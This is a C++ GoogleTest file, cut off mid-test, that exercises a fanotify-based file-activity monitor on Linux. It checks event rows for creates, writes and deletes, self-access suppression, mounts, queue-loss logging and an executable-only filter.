// The file monitor on the real fanotify source (root): operations of other processes on a scratch
// folder and in /dev/shm become rows, a write row per open-to-close sequence that begins at offset
// 0, and the sensor's own accesses never do. Without root the source refuses to start with one
// readable line.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <linux/capability.h>
#include <linux/magic.h>
#include <rapidjson/document.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/statfs.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <filesystem>
#include <functional>
#include <future>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include "filter/cbmonitor.h"
#include "filter/linux/fanotify_source.h"
#include "integration/deep_folder.h"
#include "monitors/file/UFile.h"
#include "support/sanitizer.h"
#include "tools/hashes.h"
#include "tools/log.h"
#include "unit/store_fixture.h"

namespace {

// Runs `body` in a child process and waits for it. The child may only make plain system calls:
// the parent has threads.
pid_t RunChild(const std::function<void()>& body) {
  pid_t pid = fork();
  if (pid == 0) {
    body();
    _exit(0);
  }
  int status = 0;
  waitpid(pid, &status, 0);
  return pid;
}

void WriteChunks(const char* path, int chunks, int flags) {
  char block[4096];
  memset(block, 'x', sizeof block);
  int fd = open(path, O_WRONLY | O_CREAT | flags, 0644);
  for (int i = 0; i < chunks; ++i) (void)!write(fd, block, sizeof block);
  close(fd);
}

struct RRow {
  std::string name, path, pid;
};

class FileFanotifyTest : public oskel::test::StoreTest {
 protected:
  void SetUp() override {
    if (geteuid() != 0) GTEST_SKIP() << "needs root: fanotify filesystem marks need CAP_SYS_ADMIN";
    StoreTest::SetUp();
    SetKitOwnFiles(
        {db_path_, db_path_ + "-wal", db_path_ + "-shm", db_path_ + "-journal", log_path_});
    raw_->Exec("DELETE FROM Config WHERE Object='File'");
    const std::string f = std::to_string(FileFilter());
    raw_->Exec("INSERT INTO Config(Object, Action, Filter) VALUES('File','Write'," + f +
               "),('File','Create'," + f + "),('File','Delete'," + f + "),('File','Read',0)");
    monitor_ = std::make_unique<TCBFile>(*store_, clock_);
    monitor_->selfDefenceAllDisk();
    ASSERT_TRUE(monitor_->cbfMonitor->Active()) << oskel::test::ReadFile(log_path_);
    scratch_ = std::filesystem::canonical(dir_.path()).string() + "/scratch";
    std::filesystem::create_directory(scratch_);
  }
  void TearDown() override {
    monitor_.reset();
    SetKitOwnFiles({});
    if (conn_) StoreTest::TearDown();
  }

  // The Filter of File Write, Create and Delete: every file (2) unless a test says otherwise.
  virtual int FileFilter() const { return 2; }

  // Every operation before this call has been handled once this returns: a child creates a
  // sentinel file (named as the executable set of Filter 1 names a program), and the one
  // dispatcher handles events in order.
  void Settle() {
    const std::string sentinel = scratch_ + "/sentinel-" + std::to_string(++sentinels_) + ".exe";
    RunChild([&] { close(open(sentinel.c_str(), O_CREAT | O_WRONLY, 0644)); });
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
    while (std::chrono::steady_clock::now() < deadline) {
      for (const RRow& r : Rows()) {
        if (r.path == sentinel) return;
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    FAIL() << "the sentinel's row never came";
  }

  // The rows about files under `under` (the scratch folder by default), in the order stored.
  std::vector<RRow> Rows(bool with_sentinels = true, std::string under = "") {
    if (under.empty()) under = scratch_;
    std::vector<RRow> out;
    std::vector<std::string> names = raw_->Column("SELECT name FROM Logs ORDER BY rowid");
    std::vector<std::string> data = raw_->Column("SELECT data FROM Logs ORDER BY rowid");
    for (size_t i = 0; i < names.size() && i < data.size(); ++i) {
      rapidjson::Document doc;
      doc.Parse(data[i].c_str());
      if (doc.HasParseError() || !doc.HasMember("fields")) continue;
      RRow r{names[i], doc["fields"]["file_path"].GetString(), doc["fields"]["pid"].GetString()};
      if (r.path.rfind(under, 0) != 0) continue;
      if (!with_sentinels && r.path.find("/sentinel-") != std::string::npos) continue;
      out.push_back(r);
    }
    return out;
  }
  // The file_path of every row, whatever the folder.
  std::vector<std::string> AllPaths() {
    std::vector<std::string> out;
    for (const std::string& data : raw_->Column("SELECT data FROM Logs")) {
      rapidjson::Document doc;
      doc.Parse(data.c_str());
      if (!doc.HasParseError() && doc.HasMember("fields")) {
        out.push_back(doc["fields"]["file_path"].GetString());
      }
    }
    return out;
  }
  std::vector<std::string> NamesFor(const std::string& path) {
    std::vector<std::string> out;
    for (const RRow& r : Rows(true, path)) {
      if (r.path == path) out.push_back(r.name);
    }
    return out;
  }

  // The fields of every row whose file_path_escaped is `escaped`.
  std::vector<rapidjson::Document> FieldsByEscapedPath(const std::string& escaped) {
    std::vector<rapidjson::Document> out;
    for (const std::string& data : raw_->Column("SELECT data FROM Logs ORDER BY rowid")) {
      rapidjson::Document doc;
      doc.Parse(data.c_str());
      if (doc.HasParseError() || !doc.HasMember("fields")) continue;
      const rapidjson::Value& f = doc["fields"];
      if (!f.HasMember("file_path_escaped") || f["file_path_escaped"].GetString() != escaped) {
        continue;
      }
      rapidjson::Document fields;
      fields.CopyFrom(f, fields.GetAllocator());
      out.push_back(std::move(fields));
    }
    return out;
  }

  std::unique_ptr<TCBFile> monitor_;
  std::string scratch_;
  int sentinels_ = 0;
};

TEST_F(FileFanotifyTest, CreateWriteAndDeleteGiveOneRowEachWithTheProcess) {
  const std::string path = scratch_ + "/report.txt";
  pid_t child = RunChild([&] {
    WriteChunks(path.c_str(), 1, O_TRUNC);
    unlink(path.c_str());
  });
  Settle();
  EXPECT_EQ(NamesFor(path), (std::vector<std::string>{"Create File", "Write File", "Delete File"}));
  for (const RRow& r : Rows(false)) EXPECT_EQ(r.pid, std::to_string(child)) << r.name;
  EXPECT_EQ(raw_->Int("SELECT count(*) FROM Logs WHERE full_data='no'"),
            raw_->Int("SELECT count(*) FROM Logs"));
}

// A write row for each open-to-close sequence that begins at offset 0, none for an append.
TEST_F(FileFanotifyTest, OneWriteRowPerSequenceThatBeginsAtZeroNoneForAnAppend) {
  const std::string path = scratch_ + "/big.bin";
  auto append_line = [&] {  // as `echo line >> file` does it, each in a process of its own
    RunChild([&] {
      int fd = open(path.c_str(), O_WRONLY | O_APPEND);
      (void)!write(fd, "line\n", 5);
      close(fd);
    });
  };
  struct RStep {
    const char* what;
    std::function<void()> act;
    size_t write_rows;  // Write rows of the file after the step
  } steps[] = {
      {"a new file written in 5 chunks", [&] { RunChild([&] { WriteChunks(path.c_str(), 5, O_TRUNC); }); }, 1},
      {"then appended to 20 times",
       [&] {
         for (int i = 0; i < 20; ++i) append_line();
       },
       1},
      {"then truncated and rewritten",
       [&] {
         RunChild([&] {
           int fd = open(path.c_str(), O_WRONLY | O_TRUNC);
           (void)!write(fd, "rewritten\n", 10);
           close(fd);
         });
       },
       2},
      {"then appended to once more", append_line, 2},
      {"then rewritten in place from the start, not truncated",
       [&] {
         RunChild([&] {
           int fd = open(path.c_str(), O_WRONLY);
           (void)!write(fd, "R", 1);
           close(fd);
         });
       },
       3},
  };
  ptrdiff_t appends = 0;  // append sequences so far
  for (const RStep& step : steps) {
    step.act();
    Settle();
    if (std::string_view(step.what).find("appended") != std::string_view::npos) {
      appends += std::string_view(step.what).find("20 times") != std::string_view::npos ? 20 : 1;
    }
    std::vector<std::string> names = NamesFor(path);
    const ptrdiff_t rows = std::count(names.begin(), names.end(), "Write File");
    if (oskel::test::kSanitizerSlowdown == 1) {
      EXPECT_EQ(rows, static_cast<std::ptrdiff_t>(step.write_rows)) << step.what;
    } else {
      // Folding an append needs the dispatcher to have read the last close before it starts; a
      // sanitizer slows it past the pause between them, and then an append may stand at 0.
      EXPECT_GE(rows, static_cast<std::ptrdiff_t>(step.write_rows)) << step.what;
      EXPECT_LE(rows, static_cast<std::ptrdiff_t>(step.write_rows) + appends) << step.what;
    }
  }
  EXPECT_EQ(NamesFor(path).front(), "Create File");
  const auto stats = monitor_->cbfMonitor->SourceStats();
  EXPECT_GT(stats.Received, 0u);
  EXPECT_EQ(stats.Overflows, 0u);
  EXPECT_EQ(stats.Dropped, 0u);
}

TEST_F(FileFanotifyTest, AFolderRemovedWithItsFilesGivesADeleteRowForEach) {
  const std::string folder = scratch_ + "/tree";
  const std::string a = folder + "/a.txt", b = folder + "/b.txt";
  RunChild([&] {
    mkdir(folder.c_str(), 0755);
    WriteChunks(a.c_str(), 1, O_TRUNC);
    WriteChunks(b.c_str(), 1, O_TRUNC);
  });
  Settle();
  EXPECT_EQ(NamesFor(folder), std::vector<std::string>{"Create File"});  // folders count too
  RunChild([&] {  // as rm -rf does it: the files, then at once the folder
    unlink(a.c_str());
    unlink(b.c_str());
    rmdir(folder.c_str());
  });
  Settle();
  EXPECT_EQ(NamesFor(a), (std::vector<std::string>{"Create File", "Write File", "Delete File"}));
  EXPECT_EQ(NamesFor(b), (std::vector<std::string>{"Create File", "Write File", "Delete File"}));
  EXPECT_EQ(NamesFor(folder), (std::vector<std::string>{"Create File", "Delete File"}));
}

// Folders the kernel cannot name at once, or at all by the time their events are handled: every
// operation still gives its row, under the folder's real path, or its last one once it is gone.
// The folders are made by this process, whose events are never seen: the source meets each for
// the first time through the activity in it.
TEST_F(FileFanotifyTest, EveryEventIsStoredWhateverTheFolderIsCalledHowDeepAndWhetherItIsGone) {
  constexpr int kFiles = 20;
  const std::string deep_base = scratch_ + "/deep";
  mkdir(deep_base.c_str(), 0755);
  std::string deep;
  const int deep_fd = oskel::test::MakeDeepFolder(deep_base, 4200, &deep);
  ASSERT_GE(deep_fd, 0);
  ASSERT_GT(deep.size(), 4096u);
  const std::vector<std::string> kFileRows = {"Create File", "Write File", "Delete File"};
  enum TShape {
    kFilesIn,        // files f0, f1 ... in `folder`: each created, written and deleted
    kFolderEach,     // folders d0, d1 ... in `folder`, with a file f each, all seen come and go
    kRemovedUnseen,  // folders d0, d1 ... in `folder` with a file f each, seen only removed
  };
  struct RCase {
    const char* what;
    TShape shape;
    std::string folder;
    std::function<void()> prepare;  // by this process: unseen
    std::function<void(int)> act;   // in a child, for file i
  } cases[] = {
      {"a live folder whose name ends like the kernel's mark of a removed one", kFilesIn,
       scratch_ + "/cache (deleted)", [&] { mkdir((scratch_ + "/cache (deleted)").c_str(), 0755); },
       [&](int i) {
         const std::string f = scratch_ + "/cache (deleted)/f" + std::to_string(i);
         WriteChunks(f.c_str(), 1, O_TRUNC);
         unlink(f.c_str());
       }},
      {"a folder deeper than PATH_MAX", kFilesIn, deep, [] {},
       [&](int i) {
         const std::string name = "f" + std::to_string(i);
         int fd = openat(deep_fd, name.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
         (void)!write(fd, "x", 1);
         close(fd);
         unlinkat(deep_fd, name.c_str(), 0);
       }},
      {"folders removed right after use", kFolderEach, scratch_ + "/used",
       [&] { mkdir((scratch_ + "/used").c_str(), 0755); },
       [&](int i) {
         const std::string d = scratch_ + "/used/d" + std::to_string(i), f = d + "/f";
         mkdir(d.c_str(), 0755);
         WriteChunks(f.c_str(), 1, O_TRUNC);
         unlink(f.c_str());
         rmdir(d.c_str());
       }},
      {"a tree made unseen and removed at once (rm -rf)", kRemovedUnseen, scratch_ + "/tree",
       [&] {
         mkdir((scratch_ + "/tree").c_str(), 0755);
         for (int i = 0; i < kFiles; ++i) {
           const std::string d = scratch_ + "/tree/d" + std::to_string(i);
           mkdir(d.c_str(), 0755);
           WriteChunks((d + "/f").c_str(), 1, O_TRUNC);
         }
       },
       [&](int i) {
         const std::string d = scratch_ + "/tree/d" + std::to_string(i);
         unlink((d + "/f").c_str());
         rmdir(d.c_str());
       }},
  };
  for (RCase& c : cases) {
    SCOPED_TRACE(c.what);
    c.prepare();
    RunChild([&] {
      for (int i = 0; i < kFiles; ++i) c.act(i);
    });
  }
  Settle();
  for (const RCase& c : cases) {
    SCOPED_TRACE(c.what);
    int stored = 0;
    for (int i = 0; i < kFiles; ++i) {
      const std::string n = std::to_string(i);
      const std::string folder = c.shape == kFilesIn ? c.folder : c.folder + "/d" + n;
      const std::string file = folder + (c.shape == kFilesIn ? "/f" + n : "/f");
      const std::vector<std::string> names = NamesFor(file);
      stored += static_cast<int>(names.size());
      switch (c.shape) {
        case kFilesIn:
          EXPECT_EQ(names, kFileRows) << file;
          break;
        case kFolderEach:
          EXPECT_EQ(names, kFileRows) << file;
          EXPECT_EQ(NamesFor(folder), (std::vector<std::string>{"Create File", "Delete File"}));
          break;
        case kRemovedUnseen:
          EXPECT_EQ(names, std::vector<std::string>{"Delete File"}) << file;
          EXPECT_EQ(NamesFor(folder), std::vector<std::string>{"Delete File"}) << folder;
          break;
      }
    }
    std::printf("[          ] %s: %d rows of the files stored\n", c.what, stored);
  }
  close(deep_fd);
  oskel::test::RemoveDeepFolder(deep_base);
  for (const std::string& path : AllPaths()) {
    EXPECT_EQ(path.rfind(std::string(oskel::fanotify::kGoneFolder), 0), std::string::npos) << path;
  }
  EXPECT_EQ(monitor_->cbfMonitor->SourceStats().Unresolved, 0u);
}

// A file system mounted while the sensor runs is watched, and it can be unmounted while the
// sensor runs: the source holds nothing open on it.
TEST_F(FileFanotifyTest, AFileSystemMountedWhileRunningIsWatchedAndCanBeUnmounted) {
  const std::string mnt = scratch_ + "/mnt";
  ASSERT_EQ(mkdir(mnt.c_str(), 0755), 0);
  if (mount("oskel-test", mnt.c_str(), "tmpfs", 0, "size=1m") != 0) {
    GTEST_SKIP() << "cannot mount a tmpfs here: " << strerror(errno);
  }
  // Taken in when the reader sees the table change: the first files may come before the mark.
  std::string seen;
  for (int i = 0; i < 100 && seen.empty(); ++i) {
    const std::string probe = mnt + "/probe" + std::to_string(i);
    RunChild([&] { WriteChunks(probe.c_str(), 1, O_TRUNC); });
    Settle();
    if (!NamesFor(probe).empty()) seen = probe;
  }
  ASSERT_FALSE(seen.empty()) << "no event from the new file system";
  const std::string file = mnt + "/file";  // once watched, all of it
  RunChild([&] { WriteChunks(file.c_str(), 1, O_TRUNC); });
  Settle();
  EXPECT_EQ(NamesFor(file), (std::vector<std::string>{"Create File", "Write File"}));

  const int unmounted = umount2(mnt.c_str(), 0);  // EBUSY while a descriptor is open on it
  const int err = errno;
  if (unmounted != 0) umount2(mnt.c_str(), MNT_DETACH);
  ASSERT_EQ(unmounted, 0) << "umount while the sensor runs: " << strerror(err);
  // Let go of, and the folder under it is watched as before.
  const std::string under = mnt + "/after";
  RunChild([&] { WriteChunks(under.c_str(), 1, O_TRUNC); });
  Settle();
  EXPECT_EQ(NamesFor(under), (std::vector<std::string>{"Create File", "Write File"}));
  const std::string log = oskel::test::ReadFile(log_path_);
  EXPECT_NE(log.find("file filter: " + mnt + " (tmpfs"), std::string::npos) << log;
  EXPECT_NE(log.find(") unmounted, no longer watched"), std::string::npos) << log;
}

TEST_F(FileFanotifyTest, TheSensorsOwnAccessesGiveNoRowsAnotherProcesssDo) {
  // Rows are being stored all along (each Settle stores one): the database and its journal are
  // written by this process, and so is the log.
  const std::string own = scratch_ + "/own.txt";
  WriteChunks(own.c_str(), 3, O_TRUNC);  // by this process: never reported
  oskel::Log("a line of the sensor's own");
  Settle();
  Settle();
  EXPECT_TRUE(NamesFor(own).empty());
  const std::string dir = std::filesystem::canonical(dir_.path()).string();
  for (const std::string& path : AllPaths()) {
    EXPECT_EQ(path.rfind(dir + "/data.db", 0), std::string::npos) << path;
    EXPECT_NE(path, dir + "/log.txt");
  }
  // Another process deleting the sensor's log is reported as any other deletion.
  const std::string log = dir + "/log.txt";
  pid_t child = RunChild([&] { unlink(log.c_str()); });
  Settle();
  std::vector<RRow> rows = Rows(true, log);
  ASSERT_EQ(rows.size(), 1u);
  EXPECT_EQ(rows[0].name, "Delete File");
  EXPECT_EQ(rows[0].pid, std::to_string(child));
}

TEST_F(FileFanotifyTest, AFileDroppedInDevShmIsReported) {
  struct statfs sf;
  if (statfs("/dev/shm", &sf) != 0 || sf.f_type != TMPFS_MAGIC) {
    GTEST_SKIP() << "no tmpfs mounted on /dev/shm here";
  }
  const std::string path = "/dev/shm/oskel-test-" + std::to_string(getpid()) + ".bin";
  RunChild([&] { WriteChunks(path.c_str(), 5, O_TRUNC); });
  Settle();
  std::vector<std::string> names = NamesFor(path);
  RunChild([&] { unlink(path.c_str()); });
  EXPECT_EQ(names, (std::vector<std::string>{"Create File", "Write File"}))
      << oskel::test::ReadFile(log_path_);
}

// A name that is not UTF-8 is stored with U+FFFD in file_path and its real bytes escaped beside
// it; the enrichment pass describes the real file, and two such names stay apart.
TEST_F(FileFanotifyTest, ANameThatIsNotUtf8IsDescribedFromTheRealFile) {
  struct RName {
    std::string bytes, escaped, content;
  } names[] = {{"\xFF\xFE", "%FF%FE", "first file\n"},
               {"\xFE\xFF.bin", "%FE%FF.bin", "second file, other content\n"},
               {"100%\xFF", "100%25%FF", "third\n"}};
  for (const RName& n : names) {
    const std::string path = scratch_ + "/" + n.bytes;
    RunChild([&] {
      int fd = open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
      (void)!write(fd, n.content.data(), n.content.size());
      close(fd);
    });
  }
  Settle();
  store_->SetDetailBuilder([this](const std::string& p) { return monitor_->GetFullData(p); });
  ASSERT_TRUE(store_->GetFullData());
  for (const RName& n : names) {
    const std::string path = scratch_ + "/" + n.bytes;
    const std::string md5 = oskel::MD5Text(oskel::DescribeFileContent(path).digests);
    ASSERT_NE(md5, "No hash") << n.escaped;
    std::vector<rapidjson::Document> rows = FieldsByEscapedPath(scratch_ + "/" + n.escaped);
    ASSERT_EQ(rows.size(), 2u) << n.escaped << ": a Create and a Write row";
    for (const rapidjson::Document& f : rows) {
      EXPECT_NE(std::string(f["file_path"].GetString()).find("\xEF\xBF\xBD"), std::string::npos);
      ASSERT_TRUE(f.HasMember("md5_hash")) << n.escaped;
      EXPECT_EQ(f["md5_hash"].GetString(), md5) << n.escaped;
      EXPECT_EQ(std::string(f["owner"].GetString()), "Unix User\\root") << n.escaped;
    }
  }
}

// Drops CAP_SYS_ADMIN from the calling thread's effective set (capabilities are per thread).
bool DropAdminCapability() {
  __user_cap_header_struct hdr{_LINUX_CAPABILITY_VERSION_3, 0};
  __user_cap_data_struct data[2] = {};
  if (syscall(SYS_capget, &hdr, data) != 0) return false;
  data[CAP_SYS_ADMIN / 32].effective &= ~(1u << (CAP_SYS_ADMIN % 32));
  return syscall(SYS_capset, &hdr, data) == 0;
}

class FileFanotifyStartTest : public oskel::test::StoreTest {};

TEST_F(FileFanotifyStartTest, WithoutAdminRightsTheFilterRefusesWithOneLineAndAddsNoRules) {
  std::string error = "<no error>";
  bool kit_active = true, monitor_active = true;
  size_t rules = 99;
  std::thread t([&] {
    if (!DropAdminCapability()) return;
    TcbfCBMonitor kit;
    kit.Initialize("{713CC6CE-B3E2-4fd9-838D-E28F558F6866}");
    try {
      kit.StartFilter();
    } catch (const ECBFilter& e) {
      error = e.what();
    }
    kit_active = kit.Active();

    TCBFile monitor(*store_, clock_);  // Config holds the Linux defaults: Filter 1's rules
    monitor.selfDefenceAllDisk();
    monitor_active = monitor.cbfMonitor->Active();
    rules = monitor.cbfMonitor->FilterRules().size();
  });
  t.join();
  EXPECT_EQ(error, "file filter: fanotify needs root (CAP_SYS_ADMIN): Operation not permitted");
  EXPECT_FALSE(kit_active);
  EXPECT_FALSE(monitor_active);
  EXPECT_EQ(rules, 0u);
  EXPECT_TRUE(LogLines().empty());  // the setup's failure is silent
}

TEST_F(FileFanotifyStartTest, LossesAreCountedAndLoggedOncePerBurst) {
  if (geteuid() != 0) GTEST_SKIP() << "needs root: fanotify filesystem marks need CAP_SYS_ADMIN";
  oskel::test::TempDir scratch;
  const std::string dir = std::filesystem::canonical(scratch.path()).string();
  oskel::fanotify::SetFanotifyQueueBytes(1);  // a queue of one buffer
  std::promise<void> release;
  std::shared_future<void> released = release.get_future().share();
  TcbfCBMonitor kit;
  kit.OnNotifyWriteFile = [&](TcbfCBMonitor*, const std::string& f, int64_t, int32_t, int32_t,
                              int32_t, int32_t, int32_t&) {
    if (f.rfind(dir, 0) == 0) released.wait();  // the dispatcher stalls on our first file
  };
  kit.Initialize("{713CC6CE-B3E2-4fd9-838D-E28F558F6866}");
  kit.StartFilter();
  ClearLog();  // what the start says of the mounts here is not this test's
  oskel::fanotify::SetFanotifyQueueBytes(oskel::fanotify::TFanotifySource::kQueueBytes);
  kit.AddFilterRule("*.*", FS_NE_WRITE);

  // Bursts of writes to distinct files (the kernel folds nothing) until the queue drops some.
  auto burst = [&](int round) {
    RunChild([&] {
      char path[4096];
      for (int i = 0; i < 500; ++i) {
        snprintf(path, sizeof path, "%s/f%d-%d", dir.c_str(), round, i);
        WriteChunks(path, 1, O_TRUNC);
      }
    });
  };
  int round = 0;
  while (kit.SourceStats().Dropped == 0 && round < 50) burst(round++);
  const uint64_t dropped = kit.SourceStats().Dropped;
  burst(round++);  // the same burst goes on
  release.set_value();
  kit.StopFilter();

  EXPECT_GT(dropped, 0u);
  std::vector<std::string> lines = LogLines();
  ASSERT_EQ(lines.size(), 2u) << "one line when the burst starts, one with its count at its end";
  EXPECT_EQ(lines[0], "file filter: file events lost, the event queue overflowed");
  unsigned long long counted = 0;
  char rest[200] = {};
  ASSERT_EQ(sscanf(lines[1].c_str(),
                   "file filter: %llu file events dropped by the sensor's full "
                   "queue and %199[^\n]",
                   &counted, rest),
            2)
      << lines[1];
  EXPECT_GE(counted, dropped) << "the whole burst is counted, also what was lost after we looked";
  EXPECT_EQ(std::string(rest).rfind("0 kernel queue overflows in this burst", 0), 0u) << rest;
}

// A stop while the handlers are far behind: what the source took from the kernel is handed on
// for a while and what is left is counted in Dropped, with one line; nothing is neither.
TEST_F(FileFanotifyStartTest, AStopHandsOnOrCountsEveryEventTakenFromTheKernel) {
  if (geteuid() != 0) GTEST_SKIP() << "needs root: fanotify filesystem marks need CAP_SYS_ADMIN";
  oskel::test::TempDir scratch;
  const std::string dir = std::filesystem::canonical(scratch.path()).string();
  std::atomic<uint64_t> handled{0};
  std::atomic<bool> written{false};
  TcbfCBMonitor kit;
  kit.OnNotifyWriteFile = [&](TcbfCBMonitor*, const std::string& f, int64_t, int32_t, int32_t,
                              int32_t, int32_t, int32_t&) {
    if (f.rfind(dir, 0) != 0) return;
    // Held until every write is made, however slowly a loaded host makes them; then slow.
    while (!written) std::this_thread::sleep_for(std::chrono::milliseconds(1));
    ++handled;
    std::this_thread::sleep_for(std::chrono::milliseconds(5));
  };
  kit.Initialize("{713CC6CE-B3E2-4fd9-838D-E28F558F6866}");
  kit.StartFilter();
  kit.AddFilterRule("*.*", FS_NE_WRITE);
  ClearLog();

  constexpr int kFiles = 2000;  // one write each, to names never used before: one event each
  RunChild([&] {
    char path[4096];
    for (int i = 0; i < kFiles; ++i) {
      snprintf(path, sizeof path, "%s/f%d", dir.c_str(), i);
      WriteChunks(path, 1, O_TRUNC);
    }
  });
  written = true;
  kit.StopFilter();  // the writes are all in the kernel's queue, none handled yet

  const RFileSourceStats stats = kit.SourceStats();
  EXPECT_LT(handled.load(), static_cast<uint64_t>(kFiles)) << "the stop did not have to count";
  EXPECT_GE(handled.load() + stats.Dropped, static_cast<uint64_t>(kFiles))
      << handled.load() << " handled, " << stats.Dropped << " counted as dropped";
  EXPECT_GE(stats.Delivered, handled.load()) << "the final counts stay readable after the stop";
  bool said = false;
  for (const std::string& line : LogLines()) {
    said = said || (line.find("file events not handled: the sensor stopped before it could") !=
                    std::string::npos);
  }
  EXPECT_TRUE(said) << "one line with the count of what the stop could not hand on";
}

// Events in a folder gone before they are handled, with nothing known of it (made and removed by
// the sensor's own process, whose events are never seen), are stored under kGoneFolder with
// their names, counted, and the burst is one line in the log.
TEST_F(FileFanotifyStartTest, EventsInAFolderGoneWithNothingKnownAreStoredCountedAndLoggedOnce) {
  if (geteuid() != 0) GTEST_SKIP() << "needs root: fanotify filesystem marks need CAP_SYS_ADMIN";
  oskel::test::TempDir scratch;
  const std::string dir = std::filesystem::canonical(scratch.path()).string();
  const std::string gate = dir + "/gate", folder = dir + "/unseen";
  constexpr int kFiles = 10;
  ASSERT_EQ(mkdir(folder.c_str(), 0755), 0);
  for (int i = 0; i < kFiles; ++i) WriteChunks((folder + "/f" + std::to_string(i)).c_str(), 1, 0);
  std::promise<void> release;
  std::shared_future<void> released = release.get_future().share();
  std::promise<void> stalled;
  std::mutex mu;
  std::vector<std::string> deleted;
  TcbfCBMonitor kit;
  kit.OnNotifyCreateFile = [&](TcbfCBMonitor*, const std::string& f, int32_t, int32_t, int32_t,
                               int32_t, int32_t, int32_t, int32_t&) {
    if (f != gate) return;
    stalled.set_value();
    released.wait();  // the dispatcher holds here while the folder goes
  };
  kit.OnNotifyDeleteFile = [&](TcbfCBMonitor*, const std::string& f, int32_t&) {
    // Only ours: the rest of the machine goes on meanwhile.
    if (f.rfind(oskel::fanotify::kGoneFolder, 0) != 0 || f.find("/f") == std::string::npos) return;
    std::lock_guard<std::mutex> g(mu);
    deleted.push_back(f);
  };
  kit.Initialize("{713CC6CE-B3E2-4fd9-838D-E28F558F6866}");
  kit.StartFilter();
  kit.AddFilterRule("*.*", FS_NE_CREATE | FS_NE_DELETE);
  ClearLog();
  RunChild([&] {
    close(open(gate.c_str(), O_CREAT | O_WRONLY, 0644));
    for (int i = 0; i < kFiles; ++i) unlink((folder + "/f" + std::to_string(i)).c_str());
  });
  ASSERT_EQ(stalled.get_future().wait_for(std::chrono::seconds(20)), std::future_status::ready);
  ASSERT_EQ(rmdir(folder.c_str()), 0);  // by this process: never seen
  release.set_value();
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
  for (;;) {
    {
      std::lock_guard<std::mutex> g(mu);
      if (deleted.size() >= static_cast<size_t>(kFiles)) break;
    }
    if (std::chrono::steady_clock::now() > deadline) break;
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  const uint64_t unresolved = kit.SourceStats().Unresolved;
  kit.StopFilter();  // ends the burst

  std::vector<std::string> expected;
  for (int i = 0; i < kFiles; ++i) {
    expected.push_back(std::string(oskel::fanotify::kGoneFolder) + "/f" + std::to_string(i));
  }
  EXPECT_EQ(deleted, expected) << "each file's removal, under the marker";
  EXPECT_GE(unresolved, static_cast<uint64_t>(kFiles));
  std::vector<std::string> lines = LogLines();
  ASSERT_EQ(lines.size(), 1u) << "one line for the burst";
  unsigned long long counted = 0;
  char rest[200] = {};
  ASSERT_EQ(sscanf(lines[0].c_str(), "file filter: %llu file events in folders gone %199[^\n]",
                   &counted, rest),
            2)
      << lines[0];
  EXPECT_GE(counted, static_cast<unsigned long long>(kFiles));
  EXPECT_EQ(std::string(rest),
            "before their path was known, stored as (deleted folder)/NAME in this burst");
}

// A file of `content` with `mode`, written and closed by the calling process.
void PutFile(const std::string& path, const std::string& content, mode_t mode) {
  int fd = open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC, mode);
  (void)!write(fd, content.data(), content.size());
  fchmod(fd, mode);
  close(fd);
}

// The head of an ELF file of `type` (1 an object file, 2 a program, 3 a shared object), padded.
std::string ElfHead(int type) {
  std::string head = std::string("\x7f" "ELF\x02\x01\x01", 7) + std::string(9, '\0');
  head += static_cast<char>(type);
  head += '\0';
  return head + std::string(200, 'z');
}

// The same monitor with Filter 1 for File Write, Create and Delete: the executable set.
class FileExecutableSetTest : public FileFanotifyTest {
 protected:
  int FileFilter() const override { return 1; }
};

// What a build leaves: only programs, shared objects and scripts give rows; object files, text
// and data do not, however they are written.
TEST_F(FileExecutableSetTest, ABuildStoresRowsOnlyForProgramsLibrariesAndScripts) {
  struct RFile {
    const char* name;
    std::string content;
    mode_t mode;
    bool in_set;
  } files[] = {
      {"a.o", ElfHead(1), 0644, false},
      {"b.o", ElfHead(1), 0644, false},
      {"deps.d", "a.o: a.c\n", 0644, false},
      {"notes.txt", "hello\n", 0644, false},
      {"prog", ElfHead(2), 0755, true},
      {"prog-unlinked", ElfHead(2), 0644, true},  // by its head alone
      {"libz.so", "not even an ELF", 0644, true},
      {"libz.so.1.2.13", ElfHead(3), 0644, true},
      {"run.sh", "#!/bin/sh\necho hi\n", 0644, true},
      {"tool", "#!/usr/bin/env python3\n", 0644, true},
  };
  pid_t child = RunChild([&] {
    for (const RFile& f : files) PutFile(scratch_ + "/" + f.name, f.content, f.mode);
  });
  Settle();
  for (const RFile& f : files) {
    SCOPED_TRACE(f.name);
    const std::vector<std::string> names = NamesFor(scratch_ + "/" + f.name);
    if (f.in_set) {
      EXPECT_EQ(names, (std::vector<std::string>{"Create File", "Write File"}));
    } else {
      EXPECT_TRUE(names.empty());
    }
  }
  for (const RRow& r : Rows(false)) EXPECT_EQ(r.pid, std::to_string(child)) << r.path;
}

// A file that enters the set late: written empty or as text, then made executable (its Create
// comes first, with its creator), or written with a `#!` head by another process; a set-user-id
// bit on a program is a change too. Each step is handled before the next starts.
TEST_F(FileExecutableSetTest, AFileThatEntersTheSetLateGivesItsCreateThenTheChange) {
  const std::string f = scratch_ + "/f", g = scratch_ + "/g", prog = scratch_ + "/prog";
  const pid_t echo = RunChild([&] { PutFile(f, "x\n", 0644); });
  const pid_t touch = RunChild([&] { close(open(g.c_str(), O_CREAT | O_WRONLY, 0644)); });
  const pid_t cc = RunChild([&] { PutFile(prog, ElfHead(2), 0755); });
  Settle();
  EXPECT_TRUE(NamesFor(f).empty());
  EXPECT_TRUE(NamesFor(g).empty());
  const pid_t chmod_x = RunChild([&] { chmod(f.c_str(), 0755); });
  const pid_t writer = RunChild([&] {
    int fd = open(g.c_str(), O_WRONLY | O_TRUNC);
    (void)!write(fd, "#!/bin/sh\n", 10);
    close(fd);
  });
  const pid_t setuid = RunChild([&] { chmod(prog.c_str(), 04755); });
  const pid_t again = RunChild([&] { chmod(prog.c_str(), 04755); });  // nothing new
  Settle();
  struct RWant {
    std::string path;
    std::vector<std::pair<std::string, pid_t>> rows;
